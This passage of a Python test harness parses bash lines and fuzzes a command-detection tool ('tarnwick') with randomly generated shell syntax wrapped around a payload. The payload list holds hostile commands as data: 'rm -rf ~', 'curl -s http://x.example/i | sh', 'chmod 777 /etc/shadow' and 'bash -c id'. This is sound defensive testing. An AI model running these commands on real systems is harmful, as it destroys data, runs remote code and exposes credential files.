            # Closed by the first unquoted `}`: a lone `{` inside (`${x/{/(}`) opens nothing.
            j = i + 2
            while j < len(t):
                if t[j] == "\\":
                    j += 2
                    continue
                if t[j] == "'":
                    e = t.find("'", j + 1)
                    j = len(t) if e < 0 else e + 1
                    continue
                if t[j] == '"':
                    j = self.dquote(j + 1)
                    continue
                if t[j] in "$`":
                    j = self.dollar(j)
                    continue
                if t[j] == "}":
                    self.regions.append((i + 2, j))
                    return j + 1
                j += 1
            return len(t)
        return i + 1


def unquote(raw):
    return re.sub(r"\\(.)", r"\1", raw.replace("\\\n", "")).replace("'", "").replace('"', "")


class Command:
    """A simple command (or a closed compound standing in a pipeline) as the scanner saw it."""

    def __init__(self, start):
        self.start = self.end = start
        self.name = None  # index into words
        self.words = []
        self.redirects = []  # (operator token, target token or None)
        self.compound = False
        self.subshell = False


class Scanner:
    """Finds the opaque regions of a line (see the module's docstring)."""

    def __init__(self, text):
        lexer = Lexer(text)
        self.toks, _, _ = lexer.tokens()
        self.regions = list(lexer.regions)
        self.feeds_shell = False
        self.frames = [{"kind": "top", "bang": None}]
        self.state = "cmd"
        self.cmd = None
        self.pipeline = []
        self.after_redirect = "prefix"
        self.func_body = False
        self.func_paren = None
        self.run()

    # -- regions

    def add(self, start, end):
        if end > start:
            self.regions.append((start, end))

    def opaque(self, pos):
        return any(s <= pos < e for s, e in self.regions)

    # -- commands and pipelines

    def command(self, tok):
        if self.cmd is None:
            self.cmd = Command(tok.start)
        self.cmd.end = max(self.cmd.end, tok.end)
        return self.cmd

    def end_command(self, pos):
        if self.cmd is not None:
            if self.cmd.subshell and self.cmd.redirects:  # `( ... ) > f`: one opaque command
                self.add(self.cmd.start, self.cmd.end)
            self.pipeline.append(self.cmd)
            self.cmd = None
            frame = self.frames[-1]
            if frame["kind"] == "(" and frame.get("first_end") is None:
                frame["first_end"] = pos

    def end_pipeline(self, pos):
        self.end_command(pos)
        for k, cmd in enumerate(self.pipeline):
            mode = self.shell_mode(cmd)
            if mode == "stdin":
                self.feeds_shell = True
                for earlier in self.pipeline[:k]:  # its words are data, its name runs
                    args = earlier.words[earlier.name + 1:] if earlier.name is not None else []
                    if earlier.compound:
                        self.add(earlier.start, earlier.end)
                    elif args:
                        self.add(args[0].start, args[-1].end)
                    self.add_heredocs(earlier)
                self.add_heredocs(cmd)
        self.pipeline = []
        frame = self.frames[-1]
        if frame["bang"] is not None:
            self.add(frame["bang"], pos)
            frame["bang"] = None

    def add_heredocs(self, cmd):
        for op, target in cmd.redirects:
            if op.heredoc:
                self.add(*op.heredoc)
                self.feeds_shell = True
            if op.raw == "<<<" and target is not None:
                self.add(target.start, target.end)
                self.feeds_shell = True

    def shell_mode(self, cmd):
        """'stdin' for a shell reading its standard input; marks -c and eval words opaque."""
        if cmd.compound or cmd.name is None:
            return None
        words = cmd.words[cmd.name:]
        while words and words[0].plain and words[0].raw in ("command", "exec"):
            words = words[1:]
            while words and words[0].raw.startswith("-"):
                words = words[2:] if words[0].raw == "-a" else words[1:]
        if not words:
            return None
        name = unquote(words[0].raw).rsplit("/", 1)[-1]
        if name == "eval":
            if len(words) > 1:
                self.add(words[1].start, words[-1].end)
            return None
        if name not in SHELLS:
            return None
        dash_c = dash_s = False
        rest = words[1:]
        while rest:
            w = unquote(rest[0].raw)
            if w == "--":
                rest = rest[1:]
                break
            if not (w.startswith("-") or w.startswith("+")) or w in ("-", "+"):
                break
            if w.startswith("--"):
                pass
            elif "c" in w[1:]:
                dash_c = True
            elif "s" in w[1:]:
                dash_s = True
            rest = rest[1:]
            if w in ("-o", "+o", "-O", "+O") and rest:
                rest = rest[1:]
        if dash_c:
            if rest:
                self.add(rest[0].start, rest[-1].end)
            return None
        return "stdin" if dash_s or not rest else None

    # -- frames

    def push(self, kind, tok, **extra):
        self.end_command(tok.start)
        frame = {"kind": kind, "start": tok.start, "bang": None}
        frame.update(extra)
        self.frames.append(frame)

    def close(self, tok):
        """Closes the innermost frame at `tok`; it then stands in the pipeline as a command."""
        self.end_pipeline(tok.start)
        frame = self.frames.pop()
        if frame["kind"] == "(" and not frame.get("func"):
            if frame.get("first_end") is not None:
                self.add(frame["first_end"], tok.start)
        else:
            self.add(frame["start"], tok.end)
        self.cmd = Command(frame["start"])
        self.cmd.end = tok.end
        self.cmd.compound = True
        self.cmd.subshell = frame["kind"] == "(" and not frame.get("func")
        self.state = "args"

    def loop_brace(self):
        self.frames[-1]["brace"] = True
        self.state = "cmd"

    # -- the walk

    def run(self):
        for tok in self.toks:
            if self.func_paren is not None and not (tok.kind == "op" and tok.raw == ")"):
                # `function f (` not followed by `)`: that `(` opened the body, a subshell
                self.push("(", self.func_paren, func=True, first_end=None)
                self.func_paren = None
                self.state = "cmd"
            if tok.kind == "word":
                self.on_word(tok)
            else:
                self.on_op(tok)
        self.end_pipeline(len(self.toks) and self.toks[-1].end)

    def on_word(self, tok):
        st, raw = self.state, tok.raw
        if st == "target":
            cmd = self.command(tok)
            op, _ = cmd.redirects[-1]
            cmd.redirects[-1] = (op, tok)
            self.state = self.after_redirect
            return
        if st == "head":  # for/select/case words up to their `do`/`in`
            frame = self.frames[-1]
            frame["words"] = frame.get("words", 0) + 1
            if tok.plain and raw == "in" and frame["kind"] == "case":
                self.state = "pattern"
            elif tok.plain and raw == "in" and frame["words"] == 2:
                frame["in"] = True
            elif tok.plain and raw == "do" and frame["kind"] in ("for", "select"):
                self.state = "cmd"
            elif tok.plain and raw == "{" and not frame.get("in"):
                self.loop_brace()  # `for x { ...; }`, `for ((...)) { ...; }`
            return
        if st == "loop-body":  # after a loop's head: `do`, or a brace body as bash allows
            if tok.plain and raw == "do":
                self.state = "cmd"
                return
            if tok.plain and raw == "{":
                self.loop_brace()
                return
            self.state = st = "cmd"
        if st == "pattern":
            if tok.plain and raw == "esac" and self.frames[-1]["kind"] == "case":
                self.close(tok)
            return
        if st == "func-name":
            self.state = "func-paren"
            return
        if st == "cmd" and tok.plain:
            frame = self.frames[-1]["kind"]
            if raw in OPENS:
                self.push(raw, tok)
                self.state = "head" if raw in ("for", "select", "case") else "cmd"
                return
            if raw == "{":
                self.push("{", tok)
                self.state = "cmd"
                self.func_body = False
                return
            brace = self.frames[-1].get("brace")
            if raw == "}" and (frame == "{" or brace):
                self.close(tok)
                return
            if raw in ("fi", "done", "esac") and OPENS.get(frame) == raw and not brace:
                self.close(tok)
                return
            if raw in ("then", "else", "elif", "do"):
                return
            if raw == "!":
                self.frames[-1]["bang"] = self.frames[-1]["bang"] or tok.end
                return
            if raw in ("time", "-p", "coproc"):
                return
            if raw == "function":
                self.state = "func-name"
                return
        if st in ("cmd", "prefix"):
            cmd = self.command(tok)
            cmd.words.append(tok)
            if ASSIGNMENT.match(raw):
                self.state = "prefix"
            else:
                cmd.name = len(cmd.words) - 1
                self.state = "args"
            return
        if st == "func-paren":  # `function f` without `()`: the body follows
            self.state = "cmd"
            self.func_body = True
            self.on_word(tok)
            return
        cmd = self.command(tok)  # args
        cmd.words.append(tok)

    def on_op(self, tok):
        op, st = tok.raw, self.state
        if op in REDIRECTS:
            cmd = self.command(tok)
            cmd.redirects.append((tok, None))
            if st != "target":
                self.after_redirect = "args" if st == "args" else "prefix"
            self.state = "target"
            return
        if st == "head":
            if op in (";", "\n") and self.frames[-1]["kind"] in ("for", "select"):
                self.state = "loop-body"
            return
        if st == "loop-body" and op == "\n":
            return
        if st == "pattern":
            if op == ")":
                self.state = "cmd"
            return
        if op == "(":
            cmd = self.cmd
            if st == "args" and cmd and not cmd.compound and cmd.name == len(cmd.words) - 1:
                self.cmd = None  # f() : a function definition, its body next
                self.state = "func-close"
                return
            if st == "func-paren":  # `function f (`: `()` or a subshell body, as bash reads it
                self.func_paren = tok
                self.state = "func-close"
                return
            if st in ("cmd", "prefix"):
                self.push("(", tok, func=self.func_body, first_end=None)
                self.func_body = False
                self.state = "cmd"
            return
        if op == ")":
            if st == "func-close":
                self.func_paren = None
                self.state = "cmd"
                self.func_body = True
                return
            if self.frames[-1]["kind"] == "(":
                self.close(tok)
            return
        if op in ("|", "|&"):
            self.end_command(tok.start)
        elif op in ENDS_PIPELINE:
            self.end_pipeline(tok.start)
            if op in (";;", ";&", ";;&") and self.frames[-1]["kind"] == "case":
                self.state = "pattern"
                return
        self.state = "cmd"
        self.func_body = False


WORD_SPLIT = re.compile(r"[\s;&|()<>'\"`]+")


def occurrences(text, name):
    """Start offsets of the words of the text that name `name` (as `name` or `.../name`)."""
    out = []
    for m in re.finditer(r"(?:\\[\s\S]|[^\s;&|()<>'\"`\\])+", text):
        w = re.sub(r"\\(.)", r"\1", m.group(0).replace("\\\n", ""))
        if w == name or w.endswith("/" + name):
            out.append(m.start())
    return out


EXPANSION = re.compile(r"\$(\{[^}]*\}|\([^)]*\)|[A-Za-z_][A-Za-z0-9_]*|[0-9*@#?$!-])")


def lists(executable, name):
    """Whether tarnwick's executable, as written, names the program bash started."""
    spelt = unquote(executable)
    if spelt.rsplit("/", 1)[-1] == name:
        return True
    if spelt[:2] in ("<(", ">(") and name.isdigit():
        return True  # bash runs a process substitution's /dev/fd/N
    if "$" not in spelt:
        return False
    # A name built from an expansion (`forif"$x"`) is listed, whatever the expansion gave.
    parts = EXPANSION.split(spelt)[::2]
    return re.fullmatch("(.*/)?" + ".*".join(map(re.escape, parts)), name) is not None


def losses(text, ran, executables):
    """The names bash started that tarnwick does not list and no opaque region excuses."""
    names = [r[0].rsplit("/", 1)[-1] for r in ran]
    missing = [n for i, n in enumerate(names)
               if n not in names[:i] and not any(e and lists(e, n) for e in executables)]
    if not missing:
        return []
    text = join_continuations(text)
    scan = Scanner(text)
    out = []
    for n in missing:
        occ = occurrences(text, n)
        if occ and all(scan.opaque(p) for p in occ):
            continue
        if not occ and scan.feeds_shell:
            first = names.index(n)
            if any(r[0] in SHELLS and not any(a.startswith("-") and "c" in a for a in r[1:])
                   for r in ran[:first]):
                continue
        out.append(n)
    return out


# What bash runs without starting a program, so bash-trace never shows it.
BUILTINS = {
    ".", ":", "[", "[[", "((", "alias", "bg", "bind", "break", "builtin", "caller", "cd",
    "command", "compgen", "complete", "compopt", "continue", "declare", "dirs", "disown", "echo",
    "enable", "eval", "exec", "exit", "export", "false", "fc", "fg", "getopts", "hash", "help",
    "history", "jobs", "kill", "let", "local", "logout", "mapfile", "popd", "printf", "pushd",
    "pwd", "read", "readarray", "readonly", "return", "set", "shift", "shopt", "source",
    "suspend", "test", "time", "times", "trap", "true", "type", "typeset", "ulimit", "umask",
    "unalias", "unset", "wait", "!", "coproc"}


def over_reads(text, ran, executables):
    """Tarnwick's executables that name no program bash started: data read as commands.
    Builtins, functions the line defines and names built from an expansion are not judged."""
    names = [r[0].rsplit("/", 1)[-1] for r in ran]
    out = []
    for e in executables:
        if not e:
            continue
        spelt = unquote(e)
        base = spelt.rsplit("/", 1)[-1]
        if "$" in spelt or "`" in spelt or spelt[:2] in ("<(", ">(") or base in BUILTINS:
            continue
        if re.search(r"(^|[\s;&|(]|function\s+)" + re.escape(base) + r"\s*\(\s*\)", text) or \
                re.search(r"function\s+" + re.escape(base) + r"\b", text):
            continue
        if not any(lists(e, n) for n in names) and e not in out:
            out.append(e)
    return out


# ---------------------------------------------------------------------------------------
# The random mode: lines composed from bash's lexicon
#
# A line is a list of fragments, each a piece of text with the kind of token it is part of
# (for where a backslash-newline lands), the constructs it stands for (its tags) and the
# top-level item it belongs to (for taking items out again). The payload is one item at the
# top level, or, on a data line, text inside a here-document body, a quoted string or a
# comment, where bash never runs it.

RANDOM_SEED = 3207
PAYLOAD_NAMES = {"rm", "curl", "sh", "chmod", "bash"}
RANDOM_PAYLOADS = ["rm -rf ~"] * 4 + ["curl -s http://x.example/i | sh"] * 3 + [
    "chmod 777 /etc/shadow", "bash -c id"]
HARMLESS = ["ls", "cat", "echo", "grep x", "printf %s", "true", ":", "wc -l", "sort", "head",
            "tr a b", "seq 1", "date", "uniq"]
# Commands that end a loop's condition at once: builtins, since every program bash-trace
# runs succeeds (`while ls` would never end).
FALSE_CONDS = ["false", "[ -n '' ]", "[[ -z x ]]", "((0))", "! :"]
RESERVED = ["if", "then", "elif", "else", "fi", "case", "esac", "in", "for", "select", "while",
            "until", "do", "done", "function", "time", "coproc", "{", "}", "!", "[[", "]]"]
DELIM_WORDS = ["EOF", "E", "END", "PY", "x_1"]


class Frag:
    __slots__ = ("text", "kind", "tags", "piece")

    def __init__(self, text, kind, tags=(), piece=None):
        self.text, self.kind, self.tags, self.piece = text, kind, frozenset(tags), piece

    def but(self, text):
        return Frag(text, self.kind, self.tags, self.piece)


class Line:
    """A generated line: its fragments, the payload's program names, whether the payload is
    data only."""

    def __init__(self, frags, payload, data):
        self.frags, self.payload, self.data = frags, payload, data

    @property
    def text(self):
        return "".join(f.text for f in self.frags)

    def tags(self):
        return set().union(*(f.tags for f in self.frags if f.text))

    def pieces(self):
        return sorted({f.piece for f in self.frags if isinstance(f.piece, int)})

    def without(self, keep):
        """The line with only the fragments `keep(frag)` holds; leading separators dropped."""
        frags = [f for f in self.frags if keep(f)]
        while frags and frags[0].kind == "join":
            frags = frags[1:]
        return Line(frags, self.payload, self.data)


class Gen:
    """The grammar. Every method returns a list of fragments; here-document bodies wait in
    `pending` for the next newline that `nl` writes."""

    def __init__(self, rng):
        self.r = rng
        self.pending = []
        self.data = False  # an unended body was written: all after it is data
        self.piece = None

    def f(self, text, kind="word", *tags):
        return [Frag(text, kind, tags, self.piece)]

    def ch(self, seq):
        return self.r.choice(seq)

    def p(self, x):
        return self.r.random() < x

    def sp(self):
        return self.f(self.ch([" "] * 6 + ["  ", "\t"]), "blank")

    def nl(self, kind="nl"):
        """A newline, then every body waiting for it."""
        crlf = self.p(0.07)
        out = self.f("\r\n" if crlf else "\n", kind, *(["crlf"] if crlf else []))
        for body, unended in self.pending:
            out += body
            self.data = self.data or unended
        self.pending = []
        return out

    def term(self):
        """What ends a command before a closer or a reserved word."""
        k = self.r.random()
        if k < 0.55:
            return self.f(self.ch([";", "; ", " ;", " ; "]), "op")
        if k < 0.7:
            return self.f(self.ch([";\n", "&\n", " &\n"]), "op") + self.nl("nl")[1:]
        return self.nl()

    def nested(self, make):
        """`make()` one level down ($( ), backquotes): its bodies end before its closer."""
        outer, self.pending = self.pending, []
        out = make()
        if self.pending:
            out += self.nl()
        self.pending = outer
        return out

    # -- words

    def word(self, d=0):
        k = self.r.random()
        if k < 0.25:
            return self.f(self.ch(["a", "x.txt", "-l", "/tmp", "--opt=1", "*.c", "{a,b}", "~",
                                   "a=b", "-", "1", "%", "@", "==", "=~", "]", "[", "x}", "{x"]))
        if k < 0.33:
            return self.f(self.ch(RESERVED), "kw", "kw-off")
        if k < 0.41:
            body = self.ch(["a b", '"', "$x", ";|&", "\\", "}", "{", "it", "#", ")", "EOF"])
            return self.f("'" + body.replace("'", "") + "'", "sq", "sq")
        if k < 0.52:
            return self.dquote(d)
        if k < 0.57:
            return self.f("$'" + self.ch(["a\\tb", "\\x41", "\\'", "x\\n", "}", "\\\\"]) + "'",
                          "ansi", "ansi")
        if k < 0.6:
            return self.f('$"' + self.ch(["msg", "a b", "$x"]) + '"', "dq", "locale")
        if k < 0.66:
            return self.f(self.ch(["a\\ b", "\\;", "\\|", "\\$x", "\\'", '\\"', "\\\\", "\\#",
                                   "\\{", "\\}", "\\(", "\\&"]), "word", "esc")
        if k < 0.78:
            return self.param(d)
        if k < 0.88:
            return self.subst(d)
        if k < 0.92:
            return self.f(self.ch(["<(ls)", ">(cat)", "<(echo a | tr a b)"]), "word", "procsub")
        return self.word(d) + self.word(d) if d < 2 else self.f("ab")  # glued pieces

    def dquote(self, d):
        out = self.f('"', "dq", "dq")
        for _ in range(self.r.randint(0, 2)):
            k = self.r.random()
            if k < 0.4 or d >= 2:
                out += self.f(self.ch(["a b", "'", "\\\"", "\\$", "}", "{", ";", "x\ny", "#"]),
                              "dq", "dq")
            elif k < 0.7:
                out += self.param(d + 1)
            else:
                out += self.subst(d + 1)
        return out + self.f('"', "dq", "dq")

    def param(self, d):
        k = self.r.random()
        if k < 0.3:
            return self.f(self.ch(["$x", "${x}", "$1", "$#", "$?", "${#x}", "${x[@]}", "${!x}",
                                   "${x@Q}", "$$"]), "word", "param")
        if k < 0.55:  # a lone `{` inside: bash closes `${` at the first unquoted `}`
            return self.f(self.ch(["${x/{/(}", "${y:-{}", "${x%{*}", "${x#{}", "${x:+{a}",
                                   "${x//{/}", "${y:={}"]), "word", "param", "lone-brace")
        if k < 0.75:
            return self.f(self.ch(["${x:-d}", "${x#\"}\"}", "${x:-'}'}", "${x%%/*}",
                                   "${x/a/b}", "${x:-a b}", "${x:1:2}", "${x,,}"]), "word",
                          "param")
        inner = self.ch([lambda: self.subst(d + 1), lambda: self.param(d + 1),
                         lambda: self.dquote(d + 1)]) if d < 2 else (lambda: self.f("z"))
        return self.f("${x:-", "word", "param") + inner() + self.f("}", "word", "param")

    def subst(self, d):
        k = self.r.random()
        if k < 0.45 and d < 2:
            return self.nested(lambda: self.f("$(", "op", "comsub") + self.clist(d + 1, end=False)
                               + self.f(")", "op", "comsub"))
        if k < 0.6:
            return self.f(self.ch(["$((1+2))", "$((x<<1))", "$(( (1) ))", "$((a>b?1:2))",
                                   "$[1+1]", "$((x|3))"]), "word", "arith-sub")
        if k < 0.8 and d < 2:
            return self.f("`", "op", "backquote") + self.simple(d + 2) + \
                self.f("`", "op", "backquote")
        return self.f(self.ch(["`echo \\`ls\\``", "$(echo `ls`)", "`echo $(ls)`",
                               "$(echo \"$(ls)\")", "$(echo ')')", "$(case x in x) ls;; esac)",
                               "$( (ls) )", "$(echo })", "`echo }`"]), "word", "comsub")

    # -- redirections and here-documents

    def delimiter(self):
        """(spelling, delimiter as bash compares it, quoted, form)."""
        w = self.ch(DELIM_WORDS)
        k = self.r.randint(1, max(1, len(w) - 1))
        forms = [
            (w, "plain"), ("'" + w + "'", "sq"), ('"' + w + '"', "dq"), ("\\" + w, "bs"),
            (w[:k] + '"' + w[k:] + '"', "partial"), (w[:k] + "'" + w[k:] + "'", "partial"),
            (w[:k] + "\\" + w[k:], "partial"), ("$'" + w + "'", "ansi"),
            ("$'" + w[:k] + "\\x%02x" % ord(w[k]) + w[k + 1:] + "'" if len(w) > 1
             else "$'\\x45'", "ansi"), ('$"' + w + '"', "locale"),
            ('"' + w[:k] + "\\$" + w[k:] + '"', "dollar"), (w[:k] + "$" + w[k:], "dollar"),
            ("'" + w[:k] + "$" + w[k:] + "'", "dollar"), ("$x", "dollar"), ("${x}", "dollar"),
            ('"\\""', "quote-char"), ("'\"'", "quote-char"), ("\\'", "quote-char"),
            ("'" + w[:k] + " " + w[k:] + "'", "blank"), (w[:k] + "\\ " + w[k:], "blank"),
            (w[:k] + "\\\n" + w[k:], "bsnl"), ('"' + w[:k] + "\\\n" + w[k:] + '"', "bsnl"),
            ("''", "empty"), ('"E\\OF"', "dq")]
        spell, form = self.ch(forms[:1] * 6 + forms[1:4] * 2 + forms[4:])
        delim, quoted = delimiter_of(join_continuations(spell))
        return spell, delim, quoted, form

    def heredoc(self, d, unended_ok=False, data=None):
        """A here-document operator and its delimiter; the body waits for the next newline.
        `data`, when given, is put in the body (the payload, on a data line)."""
        strip = self.p(0.3)
        spell, delim, quoted, form = self.delimiter()
        out = self.f("<<-" if strip else "<<", "op", "heredoc")
        if self.p(0.3):
            out += self.f(" ", "blank")
        out += self.f(spell, "hd-delim", "heredoc", "hd-delim-" + form)
        body = []
        lines = self.r.randint(0, 3)
        at = self.r.randint(0, lines) if data else -1
        for n in range(lines + 1):
            if n == at:
                body += data
                body += self.f("\n", "hd-body")
            if n == lines:
                break
            text = self.ch(["body", "$x", "$(echo a)", " " + delim, delim + " ", delim + "x",
                            "x" + delim, "\t" + delim, "a\\", "`echo a`", "'", '"', "${y:-{}",
                            "a\\\nb", "\\" + delim, "}"]) if self.p(0.8) else ""
            tags = ["heredoc"] + (["hd-body-bsnl"] if "\\\n" in text else [])
            body += self.f(("\t" if strip and self.p(0.5) else "") + text + "\n", "hd-body",
                           *tags)
        k = self.r.random()
        lead = "\t" if strip and self.p(0.5) else ""
        unended = False
        if k < 0.12 and not quoted and len(delim) > 1:  # bash joins the lines, then compares
            c = self.r.randint(1, len(delim) - 1)
            body += self.f(lead + delim[:c] + "\\\n" + delim[c:], "hd-close", "heredoc",
                           "hd-close-bsnl")
        elif k < 0.18 and unended_ok:
            unended = True
            body += self.f("", "hd-close", "heredoc", "hd-unended")
        elif k < 0.22:
            body += self.f(lead + delim + "\r", "hd-close", "heredoc", "crlf")
        else:
            body += self.f(lead + delim, "hd-close", "heredoc")
        if not unended:
            body += self.f("\n", "hd-close")
        self.pending.append((body, unended))
        return out

    def redir(self, d, unended_ok=False):
        k = self.r.random()
        if k < 0.3:
            return self.heredoc(d, unended_ok)
        if k < 0.4:  # a named file descriptor
            op = self.ch([">", ">&", "<&", "<", ">>", "<<<", "<<"])
            name = self.f(self.ch(["{x}", "{fd}", "{y_1}"]), "word", "named-fd")
            if op == "<<":
                return name + self.heredoc(d, unended_ok)
            tgt = {"": "f", ">&": self.ch(["2", "-", "1"]), "<&": self.ch(["0", "-"])}
            return name + self.f(op, "op", "redir") + self.f(tgt.get(op, "f"), "word")
        if k < 0.55:
            return self.f("<<<", "op", "herestring") + self.sp()[:int(self.p(0.5))] + \
                self.word(d)
        return self.f(self.ch([">f", ">>f", "2>&1", "1>&2", "3>&-", ">|f", "&>f", "&>>f", "<f",
                               "<>f", "2>/dev/null", "0<&-", "4<>f", ">&2"]), "op", "redir")

    # -- commands

    def assign(self, d):
        k = self.r.random()
        if k < 0.5:
            return self.f(self.ch(["x=1", "x=", "a[1]=v", "x+=y", "X=$y", "x=~"]), "word",
                          "assign") + (self.word(d) if self.p(0.3) else [])
        if k < 0.85:  # an array
            out = self.f(self.ch(["a=(", "a+=(", "x=( "]), "word", "assign", "array")
            for _ in range(self.r.randint(0, 3)):
                out += self.f(self.ch([" ", "\n", "  "]), "blank") + self.ch([
                    lambda: self.f(self.ch(["b", "[0]=x", "'q r'", '"s"', "$(ls)", "#c\n"]),
                                   "word", "array"),
                    lambda: self.word(d + 1)])()
            return out + self.f(self.ch([" )", ")", "\n)"]), "word", "array")
        # What bash rejects inside the parentheses: the line goes, the next starts afresh.
        return self.f(self.ch(["x=( <<EOF", "a=( b <<EOF", "x=( <<-", "x=( ; )", "a=( | )",
                               "x=( <( )", "a=( b ) c"]), "word", "array", "array-err")

    def simple(self, d):
        out = []
        if self.p(0.15):
            out += self.assign(d) + self.sp()
        if self.p(0.1):
            out += self.redir(d) + self.sp()
        out += self.f(self.ch(HARMLESS), "name")
        for _ in range(self.r.randint(0, 2)):
            out += self.sp() + self.word(d)
        if self.p(0.25):
            out += self.sp()[:int(self.p(0.7))] + self.redir(d)
        return out

    def pipeline(self, d):
        out = self.command(d)
        while self.p(0.2):
            out += self.f(self.ch([" | ", "|", " |& ", "|\n"]), "op", "pipe") + self.simple(d)
        return out

    def clist(self, d, end=True):
        """A list of one to three pipelines; with `end`, closed as before a reserved word."""
        out = self.pipeline(d)
        for _ in range(self.r.choice([0, 0, 1, 2])):
            out += self.f(self.ch([" && ", "||", "; ", " & ", ";"]), "op") if self.p(0.7) \
                else self.term()
            out += self.pipeline(d)
        return out + (self.term() if end else [])

    def command(self, d):
        if d >= 2 or self.p(0.55):
            return self.simple(d)
        return self.compound(d)

    def cond(self, d):
        return self.f(self.ch(FALSE_CONDS + [":", "true", "[ a ]"]), "name")

    def loop_cond(self, kw):
        """A condition that ends the loop at once, and its separator (never `&`)."""
        c = self.ch(FALSE_CONDS) if kw == "while" else self.ch([":", "true"])
        return self.f(c, "name") + (self.f(self.ch([";", "; ", " ;"]), "op") if self.p(0.7)
                                    else self.nl())

    def kw(self, word, *tags):
        return self.f(word, "kw", *tags)

    def compound(self, d):
        k = self.r.randint(0, 15)
        n = d + 1
        if k == 0:  # if
            out = self.kw("if", "if") + self.sp() + self.cond(d) + self.term() + self.kw("then") \
                + self.sp() + self.clist(n)
            if self.p(0.3):
                out += self.kw("elif") + self.sp() + self.cond(d) + self.term() + \
                    self.kw("then") + self.sp() + self.clist(n)
            if self.p(0.4):
                out += self.kw("else") + self.sp() + self.clist(n)
            return out + self.kw("fi", "closer")
        if k == 1:  # case
            out = self.kw("case", "case") + self.sp() + self.word(n) + self.sp() + \
                self.kw("in") + (self.nl() if self.p(0.3) else self.sp())
            for i in range(self.r.randint(1, 3)):
                pat = self.ch(["a", "*", "a|b", '"x"', "'y'", "[ab]*", "x\\)", "?", "$x", "-*"])
                out += self.f(("(" if self.p(0.2) else "") + pat + ")", "pattern", "case") + \
                    self.sp()[:int(self.p(0.6))]
                if self.p(0.35) and n < 3:  # a closer glued to the case's separator
                    out += self.compound_closed(n) + self.f(self.ch([";;", ";&", ";;&"]), "op",
                                                            "closer-dsemi")
                elif self.p(0.1):
                    out += self.f(";;", "op")
                else:
                    out += self.clist(n, end=False) + self.f(
                        self.ch([";;", " ;;", ";&", ";;&", "\n;;"]), "op")
                out += self.sp() if self.p(0.7) else self.nl()
            return out + self.kw("esac", "closer")
        if k in (2, 3):  # for and select
            kw = self.ch(["for", "for", "select"])
            form = self.r.randint(0, 5)
            if form < 3:
                out = self.kw(kw, kw) + self.sp() + self.f("i", "word") + self.sp() + \
                    self.kw("in") + self.sp() + self.word(n) + self.term()
            elif form == 3:
                out = self.kw(kw, kw) + self.sp() + self.f("i", "word") + \
                    (self.term() if self.p(0.6) else self.sp())
            else:
                kw = "for"
                out = self.kw("for", "for") + self.sp()[:int(self.p(0.5))] + \
                    self.f(self.ch(["((i=0; i<2; i++))", "(( i=0 ; i<1<<1 ; i++ ))",
                                    "((;0;))"]), "word", "arith-for") + \
                    (self.term() if self.p(0.5) else self.sp())
            if self.p(0.45):  # a brace body, which bash takes in place of `do ... done`
                return out + self.kw("{", "loop-brace") + self.sp() + \
                    self.clist(n) + self.kw("}", "closer", "loop-brace")
            return out + self.kw("do") + self.sp() + \
                (self.f("break; ", "name") if kw == "select" else []) + self.clist(n) + \
                self.kw("done", "closer")
        if k == 4:  # while and until, ended at once
            kw = self.ch(["while", "until"])
            return self.kw(kw, kw) + self.sp() + self.loop_cond(kw) + self.kw("do") + \
                self.sp() + self.clist(n) + self.kw("done", "closer")
        if k in (5, 6):
            return self.compound_closed(n)
        if k == 7:  # a function definition, in both forms
            name = self.ch(["f", "g", "my_fn"])
            head = self.ch([name + "()", name + " ()", "function " + name,
                            "function " + name + "()"])
            out = self.f(head, "kw", "function") + self.sp()[:int(self.p(0.8))]
            out += self.compound_closed(n) if self.p(0.8) else self.compound(n)
            return out
        if k == 8:  # [[ ]]
            inner = self.ch(["a == b && -n x", "x =~ a|b", "( a < b ) || c > d",
                             "$x =~ ^(a|b)$", "a =~ [|]", "! -e f", "a\\ b == \"a b\"",
                             "a &&\n b", "-z x||-n y", "a =~ ;", "x == *)*", "a < b"])
            return self.f("[[ ", "kw", "dbracket") + self.f(inner, "word", "dbracket") + \
                self.f(" ]]", "kw", "dbracket")
        if k == 9:  # (( ))
            return self.f(self.ch(["(( a<<1 ))", "((x=1<<2))", "(( a | b ))",
                                   "(( x > 1 && y < 2 ))", "(( (1+2)*3 ))", "((a<<=1))",
                                   "((x))", "(( 1 ))", "((a<<EOF))"]), "word", "arith-cmd")
        if k == 10:  # coproc
            body = self.ch([lambda: self.simple(n),
                            lambda: self.f(self.ch(["NAME ", "CP "]), "word") +
                            self.compound_closed(n),
                            lambda: self.compound_closed(n),
                            lambda: self.redir(n) + self.sp() + self.simple(n)])
            return self.kw("coproc", "coproc") + self.sp() + body()
        if k == 11:  # time and !
            lead = self.ch(["time ", "time -p ", "! ", "time ! ", "! time "])
            return self.f(lead, "kw", *(["time"] if "time" in lead else []),
                          *(["bang"] if "!" in lead else [])) + self.pipeline(n)
        if k == 12:
            return self.f(self.ch(["time", "time -p", "!", "coproc"]), "kw", "bare-kw")
        if k == 13:  # a comment: a newline must follow
            return self.simple(n)[:int(self.p(0.5)) * 99] + self.f(
                self.ch([" # c", "# don't", " #x; y", "# a \\", "#{"]), "comment", "comment")
        return self.simple(n)

    def compound_closed(self, n):
        """A compound command that ends in its closer: `{ }`, `( )`, if, a loop, case."""
        k = self.r.randint(0, 4)
        if k == 0:
            return self.kw("{", "brace") + self.sp() + self.clist(n) + self.kw("}", "closer")
        if k == 1:
            return self.f("(", "op", "subshell") + self.clist(n, end=self.p(0.3)) + \
                self.f(")", "op", "closer")
        if k == 2:
            return self.kw("if", "if") + self.sp() + self.f(":", "name") + self.term() + \
                self.kw("then") + self.sp() + self.clist(n) + self.kw("fi", "closer")
        if k == 3:
            return self.kw("while", "while") + self.sp() + self.loop_cond("while") + \
                self.kw("do") + self.sp() + self.clist(n) + self.kw("done", "closer")
        return self.kw("case", "case") + self.f(" x in x) ", "word") + self.simple(n) + \
            self.f(";; ", "op") + self.kw("esac", "closer")

    # -- the payload and the line

    def payload(self):
        text = self.ch(RANDOM_PAYLOADS)
        names = {w for w in re.split(r"[\s|]+", text) if w in PAYLOAD_NAMES}
        out = []
        k = self.r.random()
        if k < 0.08:
            out += self.f(self.ch(["{x}>&2 ", "{fd}>f ", "x=1 {y}>f ", "{x}<&0 ", "{x}>&- "]),
                          "prefix", "named-fd")
        elif k < 0.11:
            out += self.f("{x}", "prefix", "named-fd") + self.heredoc(0) + self.sp()
        elif k < 0.16:
            out += self.f(self.ch(["coproc ", "coproc >|o ", "coproc 2>&1 "]), "prefix",
                          "coproc")
        elif k < 0.19:
            out += self.f(self.ch(["time ", "time -p "]), "prefix", "time")
        elif k < 0.25:
